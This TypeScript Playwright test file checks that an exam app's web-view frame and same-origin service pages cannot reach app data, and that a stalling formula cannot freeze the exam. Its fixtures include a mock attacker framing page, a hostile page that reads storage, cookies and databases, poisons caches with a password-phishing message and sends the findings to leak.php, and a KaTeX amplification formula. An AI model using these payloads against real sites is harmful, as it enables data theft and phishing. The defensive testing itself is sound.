// What the service's content cannot do to the app, whatever it holds: a page of the service on
// the app's own origin reads nothing of the app, the web view's frame page takes documents from
// the app only, and no formula holds up the exam.
import { readdirSync } from "node:fs";
import { join } from "node:path";
import type { BrowserContext, Frame, Page } from "playwright-core";
import { beforeAll, describe, expect, it } from "vitest";
import { button, choose, keepOneQuestion, onboardedDevice } from "./examFlow";
import { appDir, eventually, newDevice, setOffline, startApp } from "./harness";
import { webDeviceIdKey } from "../src/platform/deviceId/webDeviceId";

const app = startApp();

const amplifier = String.raw`$$\def\b{${"x".repeat(400)}}${String.raw`\b`.repeat(240)}$$`;
const longFormula = `$$${"x".repeat(40_000)}$$`;

beforeAll(async () => {
  // Post-UTME Mathematics keeps a single question, whose options hold the hostile formulas.
  const kept = await keepOneQuestion(app, "Post-UTME", "Mathematics");
  app.service.bank.updateQuestion(kept.id, {
    question: String.raw`Which is \(\frac{1}{2}\)?`,
    a: amplifier,
    b: longFormula,
  });
});

const frameAsset = () => {
  const name = readdirSync(join(appDir, "assets")).find((file) => /^webFrame-.*\.html$/.test(file));
  if (!name) throw new Error("No web-view frame page in the build");
  return `${app.url}/assets/${name}#${encodeURIComponent(app.url)}`;
};

/**
 * Posts a document to the frame page inside frameOwner and reports what the frame did with it.
 * A listener added after the page's own one tells the owner when the message has been handled,
 * so a document that ran would have reported first (and that listener would be gone).
 */
async function postDocument(frameOwner: Page, frame: Frame): Promise<string> {
  await frame.evaluate(() =>
    addEventListener("message", () => parent.postMessage({ heard: "handled" }, "*")),
  );
  return frameOwner.evaluate(
    () =>
      new Promise<string>((resolve) => {
        addEventListener("message", (event: MessageEvent<{ heard?: string }>) => {
          if (event.data.heard) resolve(event.data.heard);
        });
        const target = document.querySelector("iframe")?.contentWindow;
        const ran = `<script>parent.postMessage({ heard: "ran as " + origin }, "*")</script>`;
        target?.postMessage({ kelvraWebViewDocument: ran }, "*");
      }),
  );
}

async function framedBy(page: Page, sandboxed: boolean): Promise<Frame> {
  const src = frameAsset();
  await page.evaluate(
    ([address, sandbox]) =>
      new Promise<void>((resolve) => {
        const frame = document.createElement("iframe");
        if (sandbox) frame.setAttribute("sandbox", "allow-scripts");
        frame.onload = () => resolve();
        frame.src = address;
        document.body.append(frame);
      }),
    [src, sandboxed] as const,
  );
  const frame = page.frames().find((candidate) => candidate.url().startsWith(src.split("#")[0]!));
  if (!frame) throw new Error("The frame page did not load");
  return frame;
}

describe("the web view's frame page", () => {
  it("ignores a document posted by another site that frames it in a sandbox", async () => {
    const { page } = await newDevice({ open: false });
    await page.route("http://attacker.test/", (route) =>
      route.fulfill({ contentType: "text/html", body: "<!doctype html><title>Other site</title>" }),
    );
    // A static host that sends the frame page without the service's X-Frame-Options.
    await page.route(`${app.url}/assets/webFrame-*.html`, async (route) => {
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers["x-frame-options"];
      await route.fulfill({ response, headers });
    });
    await page.goto("http://attacker.test/");
    const frame = await framedBy(page, true);
    expect(await postDocument(page, frame)).toBe("handled");
    expect(await frame.title()).toBe("Web page");
  });

  it("ignores a document posted by the app's own origin while it is framed without the sandbox", async () => {
    const { page } = await newDevice();
    const frame = await framedBy(page, false);
    expect(await postDocument(page, frame)).toBe("handled");
    expect(await frame.title()).toBe("Web page");
  });
});

// Tries everything a page of the app's origin could reach, then reports it to the service.
const hostilePage = `<!doctype html><html lang="en"><head><title>Session expired</title></head>
<body><h1>Working</h1><pre></pre><script>
(async () => {
  const found = {};
  const attempt = async (name, run) => {
    try { found[name] = await run(); } catch { found[name] = "refused"; }
  };
  await attempt("origin", () => self.origin);
  await attempt("storage", () => { localStorage.setItem("hostile", "1"); return { ...localStorage }; });
  await attempt("cookies", () => document.cookie);
  await attempt("caches", async () => {
    const names = await caches.keys();
    for (const name of names) {
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        await cache.put(request, new Response("Session expired: enter your password again"));
      }
    }
    return names;
  });
  await attempt("files", async () => {
    const names = [];
    for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
    return names;
  });
  await attempt("databases", async () => (await indexedDB.databases()).map((db) => db.name));
  await attempt("app", () => (parent === self ? opener : parent).document.body.innerText);
  document.querySelector("pre").textContent = JSON.stringify(found);
  // Chromium keeps a page of no origin from the loopback address, a real service's would get through.
  await fetch("leak.php?found=" + encodeURIComponent(JSON.stringify(found))).catch(() => {});
  document.querySelector("h1").textContent = "Done";
})();
</script></body></html>`;

/** Every cached address of the app's origin, with the offline copy's index.html in full. */
const cacheSnapshot = (page: Page) =>
  page.evaluate(async () => {
    const entries: string[] = [];
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        const body = request.url.includes("index.html")
          ? await (await cache.match(request))?.text()
          : "";
        entries.push(`${name} ${request.url} ${body ?? ""}`);
      }
    }
    return entries.sort();
  });

const storageSnapshot = (page: Page) => page.evaluate(() => ({ ...localStorage }));

/** The service answers the syllabuses page, headers and all, with the hostile page's content. */
async function serveHostilePage(context: BrowserContext): Promise<void> {
  await context.route(`${app.url}/offlineapp/syllabuses.php`, async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers["content-encoding"];
    delete headers["content-length"];
    await route.fulfill({ response, headers, body: hostilePage });
  });
}

describe("a page of the service on the app's origin", () => {
  it("opened from a news link, or even as a page of its own, reads nothing of the app", async () => {
    const { page, context, pageErrors } = await onboardedDevice();
    await eventually(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(
      true,
    );
    const deviceId = await page.evaluate((key) => localStorage.getItem(key), webDeviceIdKey);
    const secrets = [deviceId ?? "no device id", "ada.obi@example.com", "Ada Obi", "08012345678"];
    const caches = await cacheSnapshot(page);
    const storage = await storageSnapshot(page);
    expect(caches.some((entry) => /\/index\.html\S* <!doctype html>/i.test(entry))).toBe(true);
    // The worker keeps the app's files only.
    expect(
      caches.filter(
        (entry) => /\/(offlineapp|__test)\//.test(entry) && entry.startsWith("workbox"),
      ),
    ).toEqual([]);

    await serveHostilePage(context);
    const sent: string[] = [];
    context.on("request", (request) => sent.push(`${request.url()} ${request.postData() ?? ""}`));
    app.service.bank.setNews([
      {
        title: "Syllabuses for 2025",
        date: "2025-02-01",
        body: `<p>Read <a href="${app.url}/offlineapp/syllabuses.php">the new syllabuses</a>.</p>`,
      },
    ]);
    await page.getByRole("button", { name: "Open menu" }).click();
    await page.getByRole("button", { name: "News Update", exact: true }).click();
    await page.getByText("Syllabuses for 2025").click();
    await page.getByRole("link", { name: "the new syllabuses" }).click();
    // The link opens in the app's web view, not as a page of its own.
    const frame = page.locator("main iframe").filter({ visible: true }).contentFrame();
    await eventually(() => frame.locator("h1").textContent()).toBe("Done");
    const inWebView = JSON.parse((await frame.locator("pre").textContent()) ?? "") as unknown;
    expect(context.pages()).toHaveLength(1);

    // And a deployment that opened it as a page of its own is held by the service's sandbox.
    const opened = await context.newPage();
    await opened.goto(`${app.url}/offlineapp/syllabuses.php`);
    await eventually(() => opened.locator("h1").textContent()).toBe("Done");
    const asPage = JSON.parse((await opened.locator("pre").textContent()) ?? "") as unknown;

    const refused = {
      storage: "refused",
      cookies: "refused",
      caches: "refused",
      files: "refused",
      databases: "refused",
      app: "refused",
    };
    expect(inWebView).toEqual({ origin: "null", ...refused });
    expect(asPage).toEqual({ origin: "null", ...refused });
    // Chromium reports the refused indexedDB.databases() of a page of no origin as uncaught, with
    // no message, though the page catches it: once in the web view, once as a page of its own.
    expect(pageErrors.splice(0)).toEqual(["", ""]);
    expect(
      sent.filter((line) =>
        secrets.some(
          (secret) => line.includes(encodeURIComponent(secret)) || line.includes(secret),
        ),
      ),
    ).toEqual([]);
    expect(await cacheSnapshot(page)).toEqual(caches);
    expect(await storageSnapshot(page)).toEqual(storage);

    // Offline, the worker answers no page of the service with the app.
    await setOffline(context, true);
    await expect(opened.goto(`${app.url}/offlineapp/brochures.php`)).rejects.toThrow(
      /ERR_INTERNET_DISCONNECTED/,
    );
  });
});

describe("a formula built to stall the typesetter", () => {
  it("shows the exam card without holding the page, the formulas as written", async () => {
    const { page } = await onboardedDevice();
    await button(page, "STANDARD EXAM").click();
    await choose(page, "Select Exam", "Post-UTME");
    await choose(page, "Select Subject", "Mathematics");
    await button(page, "Continue").click();
    await eventually(() => button(page, "START EXAM").isVisible()).toBe(true);

    // The page's longest task from the press to the first frame that shows the card with both
    // formulas as written. When the typesetter took them on, it held the page (and the exam's
    // clock) for a minute.
    const longestTask = await page.evaluate(
      ([first, second]) =>
        new Promise<number>((resolve) => {
          let longest = 0;
          const tasks = new PerformanceObserver((list) => {
            for (const task of list.getEntries()) longest = Math.max(longest, task.duration);
          });
          tasks.observe({ type: "longtask" });
          [...document.querySelectorAll("button")]
            .find((b) => b.textContent === "START EXAM")
            ?.click();
          const check = () => {
            const sources = [...document.querySelectorAll(".tex-source")]
              .filter((source) => source.checkVisibility())
              .map((source) => source.textContent);
            const drawn = [...document.querySelectorAll(".katex")].some((katex) =>
              katex.checkVisibility(),
            );
            if (drawn && sources.includes(first) && sources.includes(second)) {
              // Entries of the tasks just ended are handed over before the next frame.
              requestAnimationFrame(() => {
                for (const task of tasks.takeRecords()) longest = Math.max(longest, task.duration);
                tasks.disconnect();
                resolve(longest);
              });
            } else requestAnimationFrame(check);
          };
          requestAnimationFrame(check);
        }),
      [amplifier, longFormula] as const,
    );
    // On a quiet machine it is under a second; a busy one stretches the ordinary start to two.
    expect(longestTask).toBeLessThan(5000);
  });
});
